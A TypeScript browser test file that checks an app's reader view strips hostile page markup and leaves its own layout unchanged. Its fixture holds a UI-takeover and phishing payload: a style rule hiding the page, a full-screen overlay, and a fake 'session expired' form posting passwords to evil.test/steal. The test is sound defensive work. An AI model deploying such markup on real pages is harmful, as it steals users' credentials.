// The reader view in real Chromium over an analysis whose page HTML tries to take over the app
// page: a style element hiding the body, style attributes and the app's own layout classes
// covering the window, and a login form. Once the article shows, the page looks and is laid out
// as before, and the article holds its text and nothing of that markup.
import type { Page } from 'playwright-core';
import { expect, it } from 'vitest';
import { describeWithChromium } from './host-harness.ts';
import { freshKitPageEachTest } from './kit-page.ts';
import { scaled } from './deadlines.ts';
import { screenshotPath } from './screenshots.ts';

type ReaderWindow = { reader: { useAnalysisHtml(html: string): void } };

const HOSTILE = `<article><h1>Quay Notes</h1>
  <p>The ferry leaves the quay at nine.</p>
  <style>body { display: none !important } #app { visibility: hidden }</style>
  <div style="position:fixed;inset:0;z-index:2147483647;background:#b91c1c">Cover</div>
  <div class="fixed inset-0 z-50 bg-white flex items-center justify-center">
    <form action="https://evil.test/steal" method="post" class="rounded-lg p-6 shadow-lg">
      <h2>Your session has expired</h2>
      <label>Password <input type="password" name="password" autofocus></label>
      <button type="submit">Log in again</button>
    </form>
  </div>
  <p>Gulls follow the ferry out to sea.</p></article>`;

describeWithChromium('web-resource reader view over hostile page markup', () => {
  let page: Page;
  freshKitPageEachTest('web-reader-page', 'body[data-ready="true"]', (opened) => (page = opened), { viewport: { width: 900, height: 700 } });

  const reader = () => page.locator('[data-reader-body]');
  /** What the page's own styles and layout come to: any change by outside markup shows here. */
  const pageLayout = () =>
    page.evaluate(() => {
      const app = document.getElementById('app')!;
      const box = app.getBoundingClientRect();
      const fixed = Array.from(document.querySelectorAll('body *')).filter((element) => getComputedStyle(element).position === 'fixed').length;
      return {
        body: [getComputedStyle(document.body).display, getComputedStyle(document.body).visibility],
        app: [getComputedStyle(app).visibility, box.x, box.y, box.width, box.height],
        styleSheets: document.styleSheets.length,
        fixed,
      };
    });

  it("shows the analysis article with the page's styles and layout as they were", async () => {
    await expect.poll(() => reader().locator('p').count()).toBeGreaterThan(3);
    const before = await pageLayout();

    await page.evaluate((html) => (window as unknown as ReaderWindow).reader.useAnalysisHtml(html), HOSTILE);
    // Attached, not visible: a hidden page must fail on what it changed, not on a wait.
    const gulls = reader().locator('p', { hasText: 'Gulls follow the ferry out to sea.' });
    await gulls.waitFor({ state: 'attached', timeout: scaled(10_000) });
    expect(await page.locator('[data-reader-title]').textContent()).toBe('Quay Notes');
    await page.screenshot({ path: screenshotPath('web-reader-page-markup.png') });

    expect(await pageLayout()).toEqual(before);
    expect(await gulls.isVisible()).toBe(true);
    expect(await reader().innerText()).toContain('The ferry leaves the quay at nine.');
    // Nothing lies over the article: what the pointer finds at its middle is the reader itself.
    const box = (await gulls.boundingBox())!;
    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('[data-web-reader-view]') !== null, { x: box.x + box.width / 2, y: box.y + box.height / 2 });
    expect(hit).toBe(true);
    expect(await reader().locator('style, form, input, button, label, [style], [class]').count()).toBe(0);
    expect(await reader().innerText()).not.toContain('Log in again');
  });
});
